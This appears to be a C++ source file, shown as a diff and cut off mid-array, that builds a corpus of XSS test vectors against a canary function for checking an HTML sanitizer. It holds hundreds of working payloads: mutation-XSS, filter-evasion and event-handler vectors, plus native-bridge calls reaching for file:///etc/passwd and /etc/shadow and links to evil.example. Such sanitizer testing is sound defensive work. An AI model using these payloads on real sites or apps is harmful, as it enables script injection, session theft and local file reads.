@@ -1,0 +1,628 @@
+#include "web/HostileCorpus.h"
+
+#include <set>
+#include <stdexcept>
+
+namespace hostilecorpus {
+
+namespace {
+
+// "{C}": the canary call; "{S}": a beacon address for a script; "{M:kind}":
+// a beacon address for markup of that kind.
+std::string fill(std::string text, const std::string& id, const std::string& beacon) {
+    const auto replaceAll = [&text](const std::string& what, const std::string& with) {
+        for (auto at = text.find(what); at != std::string::npos; at = text.find(what, at + with.size()))
+            text.replace(at, what.size(), with);
+    };
+    replaceAll("{C}", "canary('" + id + "')");
+    replaceAll("{S}", beacon + "/s/" + id);
+    for (auto at = text.find("{M:"); at != std::string::npos; at = text.find("{M:", at)) {
+        const auto close = text.find('}', at);
+        const std::string kind = text.substr(at + 3, close - at - 3);
+        const std::string url = beacon + "/m/" + kind + "/" + id;
+        text.replace(at, close - at + 1, url);
+        at += url.size();
+    }
+    return text;
+}
+
+struct Raw {
+    const char* source;
+    const char* html;
+};
+
+// Techniques of the purifier project's fixtures and of published mutation
+// XSS research, written against the canary.
+const Raw kPurifierAndMutation[] = {
+    {"purifier fixtures", "<img src=x onerror={C}//>"},
+    {"purifier fixtures", "<svg><g/onload={C}//<p>"},
+    {"purifier fixtures", "<p>abc<iframe//src=jAva&Tab;script:{C}>def</p>"},
+    {"purifier fixtures", "<math><mi//xlink:href=\"data:x,<script>{C}</script>\">"},
+    {"purifier fixtures", "<b href=\"javascript:{C}\" title=\"javascript:{C}\"></b>"},
+    {"purifier fixtures", "123<a href='\u2028javascript:{C}'>dolphin</a>"},
+    {"purifier fixtures",
+     "<a href='&#xA0javascript:{C}'>c</a><a href='&#x1680;javascript:{C}'>c</a>"
+     "<a href='&#x2000;javascript:{C}'>c</a><a href='&#x3000;javascript:{C}'>c</a>"},
+    {"purifier fixtures", "<a href='&#x200B;javascript:{C}'>c</a><a href='&#x205f;javascript:{C}'>c</a>"},
+    {"purifier fixtures", "<img src='javascript:{C}'>"},
+    {"purifier fixtures", "<a href=data:text/html,<script>{C}</script>>clickme</a>"},
+    {"purifier fixtures", "<form onmouseover='{C}'><input name=\"attributes\"><input name=\"attributes\">"},
+    {"purifier fixtures",
+     "<div onclick={C}><form onsubmit={C}><input onfocus={C} name=parentNode>1</form></div>"},
+    {"purifier fixtures", "<form onsubmit={C}><input onfocus={C} name=nodeName>1</form>"},
+    {"purifier fixtures", "<form onsubmit={C}><input onfocus={C} name=removeAttributeNode>1</form>"},
+    {"purifier fixtures", "<listing>&lt;img onerror=\"{C};//\" src=x&gt;<t t></listing>"},
+    {"purifier fixtures", "<img src=x id/=' onerror={C}//'>"},
+    {"purifier fixtures", "<textarea>@x</textarea><!--</textarea><img src=x onerror={C}>-->"},
+    {"purifier fixtures", "<b><noscript><!-- </noscript><img src=x onerror={C} --></noscript>"},
+    {"purifier fixtures", "<b><noscript><a alt=\"</noscript><img src=x onerror={C}>\"></noscript>"},
+    {"purifier fixtures",
+     "<body><template><s><template><s><img src=x onerror={C}>@x</s></template></s></template>"},
+    {"purifier fixtures", "<a href=\"\x01java\x03script:{C}\">@x<a>"},
+    {"purifier fixtures", "\x01<option><style></option></select><b><img src=x onerror={C}></style></option>"},
+    {"purifier fixtures", "<option><iframe></select><b><script>{C}</script>"},
+    {"purifier fixtures", "<b><style><style/><img src=x onerror={C}>"},
+    {"purifier fixtures", "<b><style><style////><img src=x onerror={C}></style>"},
+    {"purifier fixtures",
+     "<image name=body><image name=adoptNode>@x<image name=firstElementChild onerror={C}>"},
+    {"purifier fixtures", "<image name=activeElement><svg onload={C}>"},
+    {"purifier fixtures", "<image name=body><img src=x><svg onload={C}>"},
+    {"purifier fixtures", "<a href=\"javas&#99;ript:{C}\">x</a>"},
+    {"purifier fixtures", "<a href=\"&#x6A;avascript:{C}\">x</a>"},
+    {"purifier fixtures", "<svg><a xlink:href=\"javascript:{C}\"><text x=\"20\" y=\"20\">x</text></a></svg>"},
+    {"purifier fixtures",
+     "<svg><animate xlink:href=#x attributeName=href values=javascript:{C} /><a id=x><text x=20 "
+     "y=20>X</text></a></svg>"},
+    {"purifier fixtures", "<svg><set attributeName=href to=javascript:{C} /></svg>"},
+    {"purifier fixtures",
+     "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' "
+     "onerror='{C}' /></svg>#x\"></use></svg>"},
+    {"purifier fixtures", "<svg><foreignobject><img src=x onerror={C}></foreignobject></svg>"},
+    {"purifier fixtures", "<svg><desc><img src=x onerror={C}></desc></svg>"},
+    {"purifier fixtures", "<svg><title><img src=x onerror={C}></title></svg>"},
+    {"purifier fixtures", "<math><mtext><table><mglyph><style><img src=x onerror={C}>"},
+    {"purifier fixtures",
+     "<math><mtext><table><mglyph><svg><mtext><style><path id=\"</style><img onerror={C} src>\">"},
+    {"purifier fixtures",
+     "<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id=\"</textarea><img onerror={C} "
+     "src=1>\">"},
+    {"purifier fixtures", "<svg></p><style><a id=\"</style><img src=1 onerror={C}>\">"},
+    {"purifier fixtures", "<svg><p><style><a id=\"</style><img src=1 onerror={C}>\"></p></svg>"},
+    {"purifier fixtures",
+     "<math><annotation-xml encoding=\"text/html\"><style><img src=x "
+     "onerror={C}></style></annotation-xml></math>"},
+    {"purifier fixtures", "<svg><style><img src=x onerror={C}></style></svg>"},
+    {"purifier fixtures", "<a id=\"x\" href=\"#\" name=\"x\"><img src=x name=x onerror={C}>"},
+    {"purifier fixtures", "<div id=\"hidden\" data-x=\"<img src=x onerror={C}>\">x</div>"},
+    {"purifier fixtures", "<a href=\"javascript&colon;{C}\">x</a>"},
+    {"purifier fixtures", "<iframe/src=\"data:text/html,<script>parent.{C}</script>\">"},
+    {"purifier fixtures", "<isindex type=image src=1 onerror={C}>"},
+    {"purifier fixtures", "<keygen autofocus onfocus={C}>"},
+    {"purifier fixtures", "<xmp><p title=\"</xmp><img src=x onerror={C}>\">"},
+    {"purifier fixtures", "<noembed><p title=\"</noembed><img src=x onerror={C}>\">"},
+    {"purifier fixtures", "<noframes><p title=\"</noframes><img src=x onerror={C}>\">"},
+    {"purifier fixtures", "<iframe><p title=\"</iframe><img src=x onerror={C}>\">"},
+    {"purifier fixtures", "<plaintext><img src=x onerror={C}>"},
+    {"mutation XSS", "<noscript><p title=\"</noscript><img src=x onerror={C}>\"></noscript>"},
+    {"mutation XSS", "<noscript><style></noscript><img src=x onerror={C}></style></noscript>"},
+    {"mutation XSS", "<template><style></template><img src=x onerror={C}></style></template>"},
+    {"mutation XSS", "<template><script>{C}</script></template><img src=x onerror={C}>"},
+    {"mutation XSS", "<svg><template><img src=x onerror={C}></template></svg>"},
+    {"mutation XSS", "<math><style><img src=x onerror={C}></style></math>"},
+    {"mutation XSS", "<math><mi><table><mglyph><style><img src=x onerror={C}>"},
+    {"mutation XSS",
+     "<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title=\"</style><img src "
+     "onerror={C}>\"></style></mtext></svg></mglyph></h1></mtext></math>"},
+    {"mutation XSS", "<table><svg><style><img src=x onerror={C}></style></svg></table>"},
+    {"mutation XSS", "<select><template><img src=x onerror={C}></template></select>"},
+    {"mutation XSS", "<svg><![CDATA[><img src=x onerror={C}>]]></svg>"},
+    {"mutation XSS", "<!--<img src=\"--><img src=x onerror={C}//\">"},
+    {"mutation XSS", "<!--><img src=x onerror={C}>-->"},
+    {"mutation XSS", "<!---><img src=x onerror={C}>-->"},
+    {"mutation XSS", "<?xml ><img src=x onerror={C}>?>"},
+    {"mutation XSS", "<![CDATA[<img src=x onerror={C}>]]>"},
+    {"mutation XSS", "<div><svg><style><![CDATA[</style><img src=x onerror={C}>]]></style></svg></div>"},
+    {"mutation XSS", "<a title=\"&#x22;&#x3e;&#x3c;img src=x onerror={C}&#x3e;\">x</a>"},
+    {"mutation XSS", "<img alt=\"``onerror={C}\" src=x>"},
+    {"mutation XSS", "<p id=\"&#0;\"onerror={C}>x</p><img src=x&#0;onerror={C}>"},
+    {"mutation XSS", "<img src=`x`onerror={C}>"},
+    {"mutation XSS",
+     "<svg><a><rect width=100% height=100% /><animate attributeName=href values=javascript:{C}></a></svg>"},
+    {"mutation XSS", "<svg><script>{C}</script></svg>"},
+    {"mutation XSS", "<svg><script href=\"data:text/javascript,{C}\"/></svg>"},
+    {"mutation XSS",
+     "<svg><handler xmlns:ev=\"http://www.w3.org/2001/xml-events\" ev:event=\"load\">{C}</handler></svg>"},
+    {"mutation XSS", "<x><script>{C}</script></x>"},
+    {"mutation XSS", "<scr<script>ipt>{C}</scr</script>ipt>"},
+    {"mutation XSS", "<script\x20type=\"text/javascript\">{C}</script>"},
+    {"mutation XSS", "<script/src=\"data:text/javascript,{C}\"></script>"},
+    {"mutation XSS", "<script>/*</script><img src=x onerror={C}>*/</script>"},
+};
+
+// Techniques of the common XSS filter evasion cheat sheet.
+const Raw kCheatSheet[] = {
+    {"filter evasion cheat sheet", "<SCRIPT SRC={S}></SCRIPT>"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"javascript:{C};\">"},
+    {"filter evasion cheat sheet", "<IMG SRC=javascript:{C}>"},
+    {"filter evasion cheat sheet", "<IMG SRC=JaVaScRiPt:{C}>"},
+    {"filter evasion cheat sheet", "<IMG SRC=`javascript:{C}`>"},
+    {"filter evasion cheat sheet", "<a onmouseover=\"{C}\" style=\"display:block;height:40px\">xxs link</a>"},
+    {"filter evasion cheat sheet", "<IMG \"\"\"><SCRIPT>{C}</SCRIPT>\"\\>"},
+    {"filter evasion cheat sheet", "<IMG SRC=# onmouseover=\"{C}\">"},
+    {"filter evasion cheat sheet", "<IMG SRC= onmouseover=\"{C}\">"},
+    {"filter evasion cheat sheet", "<IMG onmouseover=\"{C}\">"},
+    {"filter evasion cheat sheet", "<IMG SRC=/ onerror=\"{C}\"></img>"},
+    {"filter evasion cheat sheet",
+     "<img src=x "
+     "onerror=\"&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#"
+     "0000058{C}\">"},
+    {"filter evasion cheat sheet",
+     "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{C}>"},
+    {"filter evasion cheat sheet",
+     "<IMG "
+     "SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#"
+     "0000058{C}>"},
+    {"filter evasion cheat sheet", "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A{C}>"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"jav\tascript:{C};\">"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"jav&#x09;ascript:{C};\">"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"jav&#x0A;ascript:{C};\">"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"jav&#x0D;ascript:{C};\">"},
+    {"filter evasion cheat sheet", "<IMG SRC=\" &#14;  javascript:{C};\">"},
+    {"filter evasion cheat sheet", "<SCRIPT/XSS SRC=\"{S}\"></SCRIPT>"},
+    {"filter evasion cheat sheet", "<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`={C}>"},
+    {"filter evasion cheat sheet", "<<SCRIPT>{C};//\\<</SCRIPT>"},
+    {"filter evasion cheat sheet", "<SCRIPT SRC={S}?<B>"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"`<javascript:{C}>`\""},
+    {"filter evasion cheat sheet", "<iframe src=http://127.0.0.1:9/x.html <"},
+    {"filter evasion cheat sheet", "</TITLE><SCRIPT>{C};</SCRIPT>"},
+    {"filter evasion cheat sheet", "<INPUT TYPE=\"IMAGE\" SRC=\"javascript:{C};\">"},
+    {"filter evasion cheat sheet", "<BODY BACKGROUND=\"javascript:{C}\">"},
+    {"filter evasion cheat sheet", "<IMG DYNSRC=\"javascript:{C}\">"},
+    {"filter evasion cheat sheet", "<IMG LOWSRC=\"javascript:{C}\">"},
+    {"filter evasion cheat sheet",
+     "<STYLE>li {list-style-image: url(\"javascript:{C}\");}</STYLE><UL><LI>XSS</br>"},
+    {"filter evasion cheat sheet", "<IMG SRC='vbscript:msgbox(\"XSS\")'>"},
+    {"filter evasion cheat sheet", "<svg/onload={C}>"},
+    {"filter evasion cheat sheet", "<BODY ONLOAD={C}>"},
+    {"filter evasion cheat sheet", "<BGSOUND SRC=\"javascript:{C};\">"},
+    {"filter evasion cheat sheet", "<BR SIZE=\"&{{C}}\">"},
+    {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"javascript:{C};\">"},
+    {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"{M:stylesheet}\">"},
+    {"filter evasion cheat sheet", "<STYLE>@import'{M:import}';</STYLE>"},
+    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"Link\" Content=\"<{M:stylesheet}>; REL=stylesheet\">"},
+    {"filter evasion cheat sheet", "<STYLE>BODY{-moz-binding:url(\"{M:binding}#xss\")}</STYLE>"},
+    {"filter evasion cheat sheet", "<STYLE>@im\\port'\\ja\\vasc\\ript:{C}';</STYLE>"},
+    {"filter evasion cheat sheet", "<IMG STYLE=\"xss:expr/*XSS*/ession({C})\">"},
+    {"filter evasion cheat sheet", "<STYLE TYPE=\"text/javascript\">{C};</STYLE>"},
+    {"filter evasion cheat sheet",
+     "<STYLE>.XSS{background-image:url(\"javascript:{C}\");}</STYLE><A CLASS=XSS></A>"},
+    {"filter evasion cheat sheet",
+     "<STYLE type=\"text/css\">BODY{background:url(\"javascript:{C}\")}</STYLE>"},
+    {"filter evasion cheat sheet", "<XSS STYLE=\"behavior: url(xss.htc);\">"},
+    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=javascript:{C};\">"},
+    {"filter evasion cheat sheet",
+     "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=data:text/html "
+     "base64,PHNjcmlwdD5jYW5hcnkoJ2I2NCcpPC9zY3JpcHQ+\">"},
+    {"filter evasion cheat sheet",
+     "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0; URL=http://;URL=javascript:{C};\">"},
+    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url={S}\">"},
+    {"filter evasion cheat sheet", "<IFRAME SRC=\"javascript:parent.{C};\"></IFRAME>"},
+    {"filter evasion cheat sheet", "<IFRAME SRC=# onmouseover=\"{C}\"></IFRAME>"},
+    {"filter evasion cheat sheet", "<FRAMESET><FRAME SRC=\"javascript:parent.{C};\"></FRAMESET>"},
+    {"filter evasion cheat sheet", "<TABLE BACKGROUND=\"javascript:{C}\">"},
+    {"filter evasion cheat sheet", "<TABLE><TD BACKGROUND=\"javascript:{C}\">"},
+    {"filter evasion cheat sheet", "<DIV STYLE=\"background-image: url(javascript:{C})\">"},
+    {"filter evasion cheat sheet",
+     "<DIV "
+     "STYLE=\"background-image:\\0075\\0072\\006C\\0028'"
+     "\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0063\\0061\\006e\\0061\\0072\\0079"
+     "\\0028\\0029'\\0029\">"},
+    {"filter evasion cheat sheet", "<DIV STYLE=\"width: expression({C});\">"},
+    {"filter evasion cheat sheet", "<BASE HREF=\"javascript:{C};//\">"},
+    {"filter evasion cheat sheet", "<OBJECT TYPE=\"text/x-scriptlet\" DATA=\"{S}\"></OBJECT>"},
+    {"filter evasion cheat sheet",
+     "<EMBED SRC=\"data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH "
+     "A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv "
+     "MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs "
+     "aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw "
+     "IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==\" "
+     "type=\"image/svg+xml\" AllowScriptAccess=\"always\"></EMBED>"},
+    {"filter evasion cheat sheet", "<SCRIPT a=\">\" SRC=\"{S}\"></SCRIPT>"},
+    {"filter evasion cheat sheet", "<SCRIPT =\">\" SRC=\"{S}\"></SCRIPT>"},
+    {"filter evasion cheat sheet", "<SCRIPT a=`>` SRC=\"{S}\"></SCRIPT>"},
+    {"filter evasion cheat sheet", "<SCRIPT>document.write(\"<SCRI\");</SCRIPT>PT SRC=\"{S}\"></SCRIPT>"},
+    {"filter evasion cheat sheet", "<A HREF=\"http://0x7f.0x0.0x0.0x1/\">XSS</A>"},
+    {"filter evasion cheat sheet", "<A HREF=\"//127.0.0.1:9/\">XSS</A>"},
+    {"filter evasion cheat sheet", "<A HREF=\"javascript:document.location='{S}'\">XSS</A>"},
+    {"filter evasion cheat sheet", "<IMG SRC=\"{M:image}\">"},
+    {"filter evasion cheat sheet", "<IMG SRCSET=\"{M:srcset} 1x\">"},
+    {"filter evasion cheat sheet", "<picture><source srcset=\"{M:source}\"><img src=x></picture>"},
+    {"filter evasion cheat sheet", "<video poster=\"{M:poster}\" src=\"{M:video}\"></video>"},
+    {"filter evasion cheat sheet", "<audio src=\"{M:audio}\"></audio>"},
+    {"filter evasion cheat sheet", "<video><source src=\"{M:video-source}\" onerror=\"{C}\"></video>"},
+    {"filter evasion cheat sheet", "<div style=\"background:url({M:style-image})\">x</div>"},
+    {"filter evasion cheat sheet", "<style>p{background:url({M:style-image})}</style><p>x</p>"},
+    {"filter evasion cheat sheet",
+     "<style>@font-face{font-family:b;src:url({M:font})}p{font-family:b}</style><p>x</p>"},
+    {"filter evasion cheat sheet", "<table background=\"{M:background}\"><tr><td>x</td></tr></table>"},
+    {"filter evasion cheat sheet", "<input type=image src=\"{M:image}\">"},
+    {"filter evasion cheat sheet", "<a ping=\"{S}\" href=\"https://example.com/\">x</a>"},
+    {"filter evasion cheat sheet",
+     "<link rel=prefetch href=\"{S}\"><link rel=preload as=script href=\"{S}\">"},
+    {"filter evasion cheat sheet", "<link rel=import href=\"{S}\">"},
+    {"filter evasion cheat sheet",
+     "<form action=\"{S}\" method=post><input name=x value=1><button "
+     "style=\"height:40px;width:200px\">go</button></form>"},
+    {"filter evasion cheat sheet",
+     "<form><button formaction=\"{S}\" style=\"height:40px;width:200px\">go</button></form>"},
+    {"filter evasion cheat sheet",
+     "<form id=f action=\"javascript:{C}\"></form><button form=f "
+     "style=\"height:40px;width:200px\">go</button>"},
+    {"filter evasion cheat sheet", "<isindex action=\"javascript:{C}\" type=submit>"},
+    {"filter evasion cheat sheet", "<embed src=\"{S}\" type=\"text/html\">"},
+    {"filter evasion cheat sheet", "<applet code=\"javascript:{C}\"></applet>"},
+    {"filter evasion cheat sheet", "<marquee onstart=\"{C}\">x</marquee>"},
+    {"filter evasion cheat sheet", "<details open ontoggle=\"{C}\">x</details>"},
+    {"filter evasion cheat sheet", "<input autofocus onfocus=\"{C}\">"},
+    {"filter evasion cheat sheet", "<select autofocus onfocus=\"{C}\"><option>x</option></select>"},
+    {"filter evasion cheat sheet", "<textarea autofocus onfocus=\"{C}\">x</textarea>"},
+    {"filter evasion cheat sheet", "<keygen autofocus onfocus=\"{C}\">"},
+    {"filter evasion cheat sheet", "<video><source onerror=\"{C}\"></video>"},
+    {"filter evasion cheat sheet", "<audio src=x onerror=\"{C}\"></audio>"},
+    {"filter evasion cheat sheet", "<body onpageshow=\"{C}\">"},
+    {"filter evasion cheat sheet", "<svg><animate onbegin=\"{C}\" attributeName=x dur=1s>"},
+    {"filter evasion cheat sheet",
+     "<div style=\"animation-name:spin;animation-duration:1ms\" "
+     "onanimationstart=\"{C}\">x</div><style>@keyframes spin{}</style>"},
+    {"filter evasion cheat sheet", "<div style=\"transition:color 1ms\" ontransitionend=\"{C}\">x</div>"},
+    {"filter evasion cheat sheet",
+     "<object data=\"data:text/html;base64,PHNjcmlwdD5wYXJlbnQuY2FuYXJ5KCdvYmonKTwvc2NyaXB0Pg==\"></object>"},
+    {"filter evasion cheat sheet", "<iframe srcdoc=\"&lt;img src=x onerror=parent.{C}&gt;\"></iframe>"},
+    {"filter evasion cheat sheet", "<img src=\"file:///etc/hostname\" onerror=\"{C}\">"},
+    {"filter evasion cheat sheet",
+     "<a href=\"file:///etc/passwd\" style=\"display:block;height:40px\">f</a>"},
+    {"filter evasion cheat sheet",
+     "<a href=\"vbscript:msgbox(1)\" style=\"display:block;height:40px\">v</a>"},
+    {"filter evasion cheat sheet",
+     "<a href=\"data:text/html;base64,PHNjcmlwdD5jYW5hcnkoJ2QnKTwvc2NyaXB0Pg==\" "
+     "style=\"display:block;height:40px\">d</a>"},
+    {"filter evasion cheat sheet",
+     "<a href=\" j&#x09;a&#x0A;v&#x0D;ascript:{C}\" style=\"display:block;height:40px\">w</a>"},
+    {"filter evasion cheat sheet",
+     "<a href=\"javascript://%0a{C}\" style=\"display:block;height:40px\">c</a>"},
+    {"filter evasion cheat sheet",
+     "<a target=\"_blank\" href=\"javascript:{C}\" style=\"display:block;height:40px\">n</a>"},
+    {"filter evasion cheat sheet", "<area href=\"javascript:{C}\">"},
+    {"filter evasion cheat sheet", "<blockquote cite=\"javascript:{C}\">x</blockquote>"},
+    {"filter evasion cheat sheet", "<q cite=\"javascript:{C}\">x</q>"},
+    {"filter evasion cheat sheet", "<math href=\"javascript:{C}\">CLICKME</math>"},
+    {"filter evasion cheat sheet",
+     "<math><maction actiontype=\"statusline#\" xlink:href=\"javascript:{C}\">x</maction></math>"},
+    {"filter evasion cheat sheet", "<svg><image xlink:href=\"{M:svg-image}\"/></svg>"},
+    {"filter evasion cheat sheet", "<svg><feImage xlink:href=\"javascript:{C}\"/></svg>"},
+    {"filter evasion cheat sheet", "<svg><a href=\"javascript:{C}\"><circle r=20 /></a></svg>"},
+    {"filter evasion cheat sheet", "<div style=\"x:expression({C})\">x</div>"},
+    {"filter evasion cheat sheet", "<div style=\"background:url('javascript:{C}')\">x</div>"},
+    {"filter evasion cheat sheet", "<div style=\"-webkit-mask:url(javascript:{C})\">x</div>"},
+    {"filter evasion cheat sheet", "<style>*{x:expression({C})}</style>"},
+    {"filter evasion cheat sheet", "<style>@import url(javascript:{C});</style>"},
+    {"filter evasion cheat sheet", "<style>@import \"{M:import}\";</style>"},
+    {"filter evasion cheat sheet", "<span style=\"content:url('{M:style-image}')\">x</span>"},
+};
+
+// Payloads aimed at the system's own bridges: the snippet bridge's handlers,
+// the editor's signal scheme and the widget's private scheme.
+const Raw kBridges[] = {
+    {"system bridges", "<p data-open-url=\"javascript:{C}\" style=\"height:40px\">p</p>"},
+    {"system bridges", "<p data-open-url=\"file:///etc/passwd\" style=\"height:40px\">p</p>"},
+    {"system bridges", "<p data-open-url=\"tel:+15550100\" style=\"height:40px\">p</p>"},
+    {"system bridges",
+     "<p data-iframe-link=\"javascript:{C}\" data-window=\"snippetFrame\" style=\"height:40px\">p</p>"},
+    {"system bridges", "<p data-print-action=\"print\" onclick=\"{C}\" style=\"height:40px\">p</p>"},
+    {"system bridges",
+     "<img src=x "
+     "onerror=\"window.webkit.messageHandlers.divComponent.postMessage({urlString:'file:///etc/"
+     "shadow'});{C}\">"},
+    {"system bridges", "<img src=x onerror=\"webkit.messageHandlers.zuRivodaZodode.postMessage('{}');{C}\">"},
+    {"system bridges",
+     "<a "
+     "href=\"kqprotocol://x--KQSeparator--1--KQSeparator--data--KQSeparator--https://evil.example/"
+     "--KQSeparator--GET--KQSeparator--e30=\" style=\"display:block;height:40px\">k</a>"},
+    {"system bridges", "<a href=\"re-callback://1\" style=\"display:block;height:40px\">r</a>"},
+    {"system bridges", "<iframe src=\"re-callback://2\"></iframe><iframe src=\"kqprotocol://3\"></iframe>"},
+    {"system bridges", "<meta http-equiv=\"refresh\" content=\"0;url=re-callback://4\">"},
+    {"system bridges",
+     "<a href=\"plexora-image://../../etc/passwd\" style=\"display:block;height:40px\">i</a><img "
+     "src=\"plexora-image://x/../../../etc/hostname\">"},
+    {"system bridges",
+     "<form id=\"pageSanitizer\"><input name=\"sanitize\"></form><img name=\"DOMPurify\"><img src=x "
+     "id=\"webkit\" onerror=\"{C}\">"},
+    {"system bridges",
+     "<img name=\"RE\"><form name=\"RE\"><input name=\"getHtml\"></form><img src=x onerror=\"{C}\">"},
+    {"system bridges",
+     "<div kq_mobileview=\"<img src=x onerror={C}>\">a</div><p>&lt;img src=x onerror={C}&gt;</p>"},
+    {"system bridges", "<a href=\"about:blankjavascript%3A{C}\" style=\"display:block;height:40px\">b</a>"},
+    {"system bridges",
+     "<a href=\"about:blankfile%3A%2F%2F%2Fetc%2Fpasswd\" style=\"display:block;height:40px\">b</a>"},
+    {"system bridges", "<a href=\"#Script:dialog.closeAll\" style=\"display:block;height:40px\">s</a>"},
+    {"system bridges", "<a href=\"//evil.example/x\" style=\"display:block;height:40px\">s</a>"},
+    {"system bridges",
+     "<a href=\"&#0000106avascript:{C}\" data-open-url=\"&#106;avascript:{C}\" "
+     "style=\"display:block;height:40px\">e</a>"},
+};
+
+// Every tag the page policy keeps (and a few it does not), each with every
+// event handler attribute the browser knows of the common ones, plus what
+// makes the handlers fire by themselves.
+const char* const kTags[] = {
+    "a",
+    "abbr",
+    "address",
+    "area",
+    "article",
+    "aside",
+    "audio",
+    "b",
+    "bdi",
+    "bdo",
+    "big",
+    "blink",
+    "blockquote",
+    "body",
+    "br",
+    "button",
+    "canvas",
+    "caption",
+    "center",
+    "cite",
+    "code",
+    "col",
+    "colgroup",
+    "content",
+    "data",
+    "datalist",
+    "dd",
+    "del",
+    "details",
+    "dfn",
+    "dialog",
+    "dir",
+    "div",
+    "dl",
+    "dt",
+    "em",
+    "embed",
+    "fieldset",
+    "figcaption",
+    "figure",
+    "font",
+    "footer",
+    "form",
+    "h1",
+    "h6",
+    "header",
+    "hgroup",
+    "hr",
+    "i",
+    "iframe",
+    "img",
+    "input",
+    "ins",
+    "kbd",
+    "label",
+    "legend",
+    "li",
+    "link",
+    "main",
+    "map",
+    "mark",
+    "marquee",
+    "menu",
+    "meta",
+    "meter",
+    "nav",
+    "nobr",
+    "ol",
+    "optgroup",
+    "option",
+    "output",
+    "p",
+    "pre",
+    "progress",
+    "q",
+    "rp",
+    "rt",
+    "ruby",
+    "s",
+    "samp",
+    "section",
+    "select",
+    "shadow",
+    "small",
+    "source",
+    "spacer",
+    "span",
+    "strike",
+    "strong",
+    "sub",
+    "summary",
+    "sup",
+    "table",
+    "tbody",
+    "td",
+    "template",
+    "textarea",
+    "tfoot",
+    "th",
+    "thead",
+    "time",
+    "tr",
+    "track",
+    "tt",
+    "u",
+    "ul",
+    "var",
+    "video",
+    "wbr",
+    "svg",
+    "circle",
+    "rect",
+    "path",
+    "g",
+    "image",
+    "text",
+    "animate",
+    "set",
+    "animatetransform",
+    "foreignobject",
+    "math",
+    "mi",
+    "kq_mobileview",
+    "kq_autoresize",
+    "object",
+    "frameset",
+    "xss",
+    "style",
+};
+
+const char* const kHandlers =
+    "onload onerror onclick onmouseover onmouseenter onmousedown onpointerover onpointerdown onfocus "
+    "onfocusin onblur onanimationstart onanimationend ontransitionend ontoggle onbegin onend onrepeat "
+    "onscroll onwheel oninput onchange onsubmit onreset oninvalid onselect onpageshow onbeforeprint "
+    "onafterprint onresize onstart onfinish onplay oncanplay onloadstart onloadeddata onsuspend onabort "
+    "onauxclick oncontextmenu ondblclick onkeydown onkeyup onpaste oncopy ondrag onpointerenter "
+    "onsearch onshow onbeforetoggle onscrollend oncontentvisibilityautostatechange onmessage onhashchange";
+
+std::vector<Raw> handlerVectors(std::vector<std::string>& storage) {
+    std::vector<Raw> out;
+    for (const char* tag : kTags) {
+        std::string attributes;
+        std::string handlers = kHandlers;
+        std::size_t start = 0;
+        while (start < handlers.size()) {
+            auto end = handlers.find(' ', start);
+            if (end == std::string::npos) end = handlers.size();
+            attributes += " " + handlers.substr(start, end - start) + "=\"{C}\"";
+            start = end + 1;
+        }
+        const std::string t = tag;
+        // What fires handlers with no person: a failing source, focus,
+        // an open toggle, an animation, a load.
+        storage.push_back(
+            "<" + t + attributes +
+            " src=x href=x autofocus tabindex=1 open style=\"display:block;width:50px;height:50px;"
+            "animation:plxspin 1ms;transition:color 1ms\" dur=1ms attributeName=x>" +
+            t + "</" + t + "><style>@keyframes plxspin{}</style>");
+    }
+    for (const auto& html : storage) out.push_back({"every handler on every tag", html.c_str()});
+    return out;
+}
+
+// Every dangerous scheme in every URL attribute, on a tag that reads it.
+std::vector<Raw> urlVectors(std::vector<std::string>& storage) {
+    const char* const schemes[] = {
+        "javascript:{C}",
+        "JaVaScRiPt:{C}",
+        "&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{C}",
+        "java&#x09;script:{C}",
+        "\x20\x0Ajavascript:{C}",
+        "data:text/html;base64,PHNjcmlwdD5wYXJlbnQuY2FuYXJ5KCd1cmwnKTwvc2NyaXB0Pg==",
+        "data:text/html,<script>parent.{C}</script>",
+        "vbscript:msgbox(1)",
+        "file:///etc/passwd",
+    };
+    struct Slot {
+        const char* open;
+        const char* close;
+    };
+    const Slot slots[] = {
+        {"<a style=\"display:block;height:20px\" href=\"", "\">a</a>"},
+        {"<area shape=rect coords=0,0,50,50 href=\"", "\">"},
+        {"<img src=\"", "\">"},
+        {"<img srcset=\"", " 1x\">"},
+        {"<iframe src=\"", "\"></iframe>"},
+        {"<embed src=\"", "\">"},
+        {"<object data=\"", "\"></object>"},
